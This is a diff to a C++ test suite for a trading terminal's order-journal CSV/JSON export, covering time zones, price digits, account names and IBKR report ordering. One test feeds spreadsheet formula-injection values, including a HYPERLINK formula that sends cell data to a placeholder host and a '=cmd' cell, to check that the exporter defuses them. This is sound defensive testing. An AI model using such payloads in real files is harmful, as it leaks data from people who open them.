@@ -40,6 +40,10 @@ Order order(const std::string& id, int64_t version, const std::string& status, c
 
 class Journal : public ::testing::Test {
 protected:
+    // Times are printed in the screen's zone: New York here, as a trader there.
+    void SetUp() override { setenv("TZ", "America/New_York", 1); }
+    void TearDown() override { unsetenv("TZ"); }
+
     void log(std::vector<LogEvent> events) {
         auto [sender, receiver] = make_channel<LogEvent>();
         for (auto& event : events) sender.send(std::move(event));
@@ -131,9 +135,9 @@ TEST_F(Journal, CsvQuotesWhatNeedsItAndJsonKeepsAbsentAsNull) {
     e.quantity = 2.5;
     e.issue_time = "2024-05-01T09:45:07-04:00";
     EXPECT_EQ(format_journal({e}, JournalFormat::Csv),
-              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,average_price,"
-              "status,issue_time,transaction_time\n"
-              "\"A,1\",\"say \"\"hi\"\"\",,AAPL,,,2.5,,,,,2024-05-01T09:45:07-04:00,\n");
+              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,stop_price,"
+              "average_price,status,issue_time,transaction_time\n"
+              "\"A,1\",\"say \"\"hi\"\"\",,AAPL,,,2.5,,,,,,2024-05-01T09:45:07-04:00,\n");
     const Json json = Json::parse(format_journal({e}, JournalFormat::Json));
     ASSERT_EQ(json.size(), 1u);
     EXPECT_EQ(json[0]["account"], "A,1");
@@ -141,6 +145,198 @@ TEST_F(Journal, CsvQuotesWhatNeedsItAndJsonKeepsAbsentAsNull) {
     EXPECT_TRUE(json[0]["side"].is_null());
     EXPECT_EQ(json[0]["issueTime"], "2024-05-01T09:45:07-04:00");
     EXPECT_EQ(format_journal({}, JournalFormat::Json), "[]\n");
+}
+
+// The cells of a CSV text as a spreadsheet splits them (RFC 4180: quoted
+// cells, doubled quotes, commas and line breaks inside quotes).
+std::vector<std::vector<std::string>> spreadsheet_cells(const std::string& csv) {
+    std::vector<std::vector<std::string>> rows(1);
+    std::string cell;
+    bool quoted = false;
+    for (size_t i = 0; i < csv.size(); ++i) {
+        const char c = csv[i];
+        if (quoted) {
+            if (c == '"' && i + 1 < csv.size() && csv[i + 1] == '"') cell += csv[++i];
+            else if (c == '"') quoted = false;
+            else cell += c;
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == ',') {
+            rows.back().push_back(std::exchange(cell, {}));
+        } else if (c == '\n') {
+            rows.back().push_back(std::exchange(cell, {}));
+            rows.emplace_back();
+        } else {
+            cell += c;
+        }
+    }
+    if (rows.back().empty()) rows.pop_back();
+    return rows;
+}
+
+// What a spreadsheet runs as a formula: a cell that begins with =, +, - or @
+// and is not a number.
+bool runs_as_formula(const std::string& cell) {
+    if (cell.empty() || std::string_view("=+-@").find(cell.front()) == std::string_view::npos) return false;
+    char* end = nullptr;
+    std::strtod(cell.c_str(), &end);
+    return end != cell.c_str() + cell.size();
+}
+
+TEST_F(Journal, NoTextCellRunsAsAFormulaAndFiguresStayFigures) {
+    Order hostile = order("=1+2", 1, "WORKING", "2024-05-01T13:45:07Z");
+    hostile.instrument = "=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")";
+    hostile.orderChainId = "@SUM(A1:A9)";
+    hostile.side = "-SELL";
+    hostile.type = "+LIMIT";
+    hostile.status = "\t=cmd";
+    hostile.limitPrice = -37.63;  // a figure below zero (a spread, oil in April 2020)
+    hostile.quantity = -5;        // DXtrade's sell
+    log({orders("-A1", {hostile})});
+
+    auto entries = read_journal(db, {});
+    ASSERT_TRUE(entries.ok()) << entries.error().text();
+    const std::string csv = format_journal(*entries, JournalFormat::Csv);
+    const auto rows = spreadsheet_cells(csv);
+    ASSERT_EQ(rows.size(), 2u) << csv;
+    const std::vector<std::string>& header = rows[0];
+    ASSERT_EQ(rows[1].size(), header.size()) << csv;
+    std::map<std::string, std::string> cell;
+    for (size_t i = 0; i < header.size(); ++i) {
+        EXPECT_FALSE(runs_as_formula(rows[1][i])) << header[i] << ": " << rows[1][i];
+        cell[header[i]] = rows[1][i];
+    }
+    // Text keeps its words behind the one quote; a figure is still a figure.
+    EXPECT_EQ(cell["symbol"], "'=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")");
+    EXPECT_EQ(cell["account"], "'-A1");
+    EXPECT_EQ(cell["order_id"], "'=1+2");
+    EXPECT_EQ(cell["order_chain_id"], "'@SUM(A1:A9)");
+    EXPECT_EQ(cell["side"], "'-SELL");
+    EXPECT_EQ(cell["type"], "'+LIMIT");
+    EXPECT_EQ(cell["status"], "'\t=cmd");
+    EXPECT_EQ(cell["limit_price"], "-37.63");
+    EXPECT_EQ(cell["quantity"], "5");
+    // JSON is not a spreadsheet: its texts stay as the broker sent them.
+    const Json json = Json::parse(format_journal(*entries, JournalFormat::Json));
+    EXPECT_EQ(json[0]["symbol"], hostile.instrument.value_or(""));
+}
+
+// Prices with the digits of the instrument (its limit prices lie on its
+// tick), quantities positive on both back-ends, the stop price where the
+// stored order carries one.
+TEST_F(Journal, PricesHaveTheInstrumentsDigitsAndQuantitiesArePositive) {
+    Order msft = order("1", 2, "FILLED", "2024-05-01T13:45:07Z");
+    msft.instrument = "MSFT";
+    msft.side = "SELL";
+    msft.quantity = -10;  // DXtrade writes a sell below zero
+    msft.filledQuantity = -10;
+    msft.limitPrice = 511.15;
+    msft.averagePrice = 511.1499999999999;
+    Order eur = order("2", 1, "WORKING", "2024-05-01T13:46:00Z");
+    eur.instrument = "EUR/USD";
+    eur.limitPrice = 1.08455;
+    Order eur_fill = order("3", 1, "FILLED", "2024-05-01T13:47:00Z");
+    eur_fill.instrument = "EUR/USD";
+    eur_fill.type = "MARKET";
+    eur_fill.limitPrice.reset();
+    eur_fill.averagePrice = 1.0846000000000002;
+    Order ibkr_sell = order("4", 1, "WORKING", "2024-05-01T13:48:00Z");
+    ibkr_sell.version.reset();
+    ibkr_sell.side = "SELL";
+    ibkr_sell.quantity = 3;  // TWS: positive, the side says which way
+    Order stop = order("5", 1, "WORKING", "2024-05-01T13:49:00Z");
+    stop.type = "STOP";
+    stop.limitPrice.reset();
+    stop.stopPrice = 180.5;  // TWS's auxPrice: not part of the stored layout
+    log({orders("A1", {msft, eur, eur_fill, ibkr_sell, stop})});
+
+    auto entries = read_journal(db, {});
+    ASSERT_TRUE(entries.ok()) << entries.error().text();
+    const auto rows = spreadsheet_cells(format_journal(*entries, JournalFormat::Csv));
+    ASSERT_EQ(rows.size(), 6u);
+    const auto column = [&](const char* name) {
+        const auto at = std::find(rows[0].begin(), rows[0].end(), name) - rows[0].begin();
+        std::vector<std::string> cells;
+        for (size_t r = 1; r < rows.size(); ++r) cells.push_back(rows[r][size_t(at)]);
+        return cells;
+    };
+    EXPECT_EQ(column("average_price"), (std::vector<std::string>{"511.15", "", "1.08460", "", ""}));
+    EXPECT_EQ(column("limit_price"), (std::vector<std::string>{"511.15", "1.08455", "", "187.25", ""}));
+    EXPECT_EQ(column("quantity"), (std::vector<std::string>{"10", "10", "10", "3", "10"}));
+    EXPECT_EQ(column("filled_quantity"), (std::vector<std::string>{"10", "0", "10", "0", "0"}));
+    EXPECT_EQ(column("side"), (std::vector<std::string>{"SELL", "BUY", "BUY", "SELL", "BUY"}));
+    // The order log's JSON layout has no stop price: the column stays empty
+    // rather than guessed.
+    EXPECT_EQ(column("stop_price"), (std::vector<std::string>{"", "", "", "", ""}));
+
+    const Json json = Json::parse(format_journal(*entries, JournalFormat::Json));
+    EXPECT_EQ(json[0]["averagePrice"].dump(), "511.15");
+    EXPECT_EQ(json[0]["quantity"].dump(), "10.0");
+    EXPECT_TRUE(json[4]["stopPrice"].is_null());
+}
+
+// --account takes what the screen shows (a DXtrade account's code) as well
+// as the id the order log keeps.
+TEST_F(Journal, AccountAsTheScreenNamesIt) {
+    log({orders("default:DX1002", {order("1", 1, "WORKING", "2024-05-01T13:45:07Z")}),
+         orders("default:DX1001", {order("2", 1, "WORKING", "2024-05-01T13:46:07Z")}),
+         orders("DU111", {order("3", 1, "WORKING", "2024-05-01T13:47:07Z")})});
+    const struct {
+        const char* account;
+        std::vector<std::string> ids;
+    } cases[] = {
+        {"DX1002", {"1 WORKING"}},
+        {"default:DX1002", {"1 WORKING"}},
+        {"DX100", {}},
+        {"1002", {}},
+        {"DU111", {"3 WORKING"}},
+        {"default", {}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.account);
+        EXPECT_EQ(ids({{}, {}, c.account, {}}), c.ids);
+    }
+}
+
+// IBKR's reports carry no version, and the order log writes again after a
+// reconnect what it could not write before: an older report may be the
+// last row. The broker's own order of events says which is the newest.
+TEST_F(Journal, AnOlderIbkrReportWrittenLastDoesNotWin) {
+    const auto report = [](const std::string& id, const std::string& status, double filled) {
+        Order o = order(id, 0, status, "2024-05-01T13:45:07Z");  // one second: times cannot tell
+        o.version.reset();
+        o.filledQuantity = filled;
+        return o;
+    };
+    log({orders("DU111", {report("7", "PENDING", 0), report("7", "WORKING", 0), report("7", "FILLED", 10)}),
+         orders("DU111", {report("8", "WORKING", 0), report("8", "WORKING", 4)}),
+         orders("DU111", {report("9", "WORKING", 0), report("9", "CANCELLED", 0)}),
+         // After the reconnect: the backlog's older reports, written last.
+         orders("DU111", {report("7", "WORKING", 0), report("8", "WORKING", 0), report("9", "PENDING", 0)})});
+    auto entries = read_journal(db, {});
+    ASSERT_TRUE(entries.ok()) << entries.error().text();
+    std::vector<std::string> shown;
+    for (const auto& e : *entries) shown.push_back(*e.order_id + " " + *e.status + " " + fmt::format("{}", *e.filled_quantity));
+    EXPECT_EQ(shown, (std::vector<std::string>{"7 FILLED 10", "8 WORKING 4", "9 CANCELLED 0"}));
+}
+
+// Times read as on screen: in the screen's zone (TZ), with the offset.
+TEST_F(Journal, TimesAreInTheScreensZone) {
+    log({orders("A1", {order("1", 1, "WORKING", "2024-05-01T13:45:07Z")})});
+    const struct {
+        const char* tz;
+        const char* shown;
+    } cases[] = {
+        {"America/New_York", "2024-05-01T09:45:07-04:00"},
+        {"Europe/Berlin", "2024-05-01T15:45:07+02:00"},
+        {"UTC", "2024-05-01T13:45:07+00:00"},
+    };
+    for (const auto& c : cases) {
+        setenv("TZ", c.tz, 1);
+        auto entries = read_journal(db, {});
+        ASSERT_TRUE(entries.ok()) << entries.error().text();
+        EXPECT_EQ((*entries)[0].issue_time, c.shown) << c.tz;
+    }
 }
 
 // The terminal keeps writing while the journal reads: the journal neither
@@ -183,14 +379,14 @@ TEST_F(Journal, TheSubcommandPrintsTheLogBelowHome) {
     const std::filesystem::path home_db = dir / ".local/share/tavrik/orders.db";
     db = home_db;
     log({orders("A1", {order("1", 2, "FILLED", "2024-05-01T13:45:07Z")})});
-    const std::map<std::string, std::string> env{{"HOME", dir.path().string()}};
+    const std::map<std::string, std::string> env{{"HOME", dir.path().string()}, {"TZ", "America/New_York"}};
 
     const auto csv = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--from", "2024-05-01", "--to", "2024-05-01"}, env);
     EXPECT_EQ(csv.status, 0) << csv.err;
     EXPECT_EQ(csv.out,
-              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,average_price,"
-              "status,issue_time,transaction_time\n"
-              "A1,1,1,AAPL,BUY,LIMIT,10,10,187.25,187.2,FILLED,2024-05-01T09:45:07-04:00,2024-05-01T09:45:07-04:00\n");
+              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,stop_price,"
+              "average_price,status,issue_time,transaction_time\n"
+              "A1,1,1,AAPL,BUY,LIMIT,10,10,187.25,,187.20,FILLED,2024-05-01T09:45:07-04:00,2024-05-01T09:45:07-04:00\n");
     EXPECT_EQ(csv.err, "");
 
     const auto json = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--format", "json", "--account", "A1"}, env);
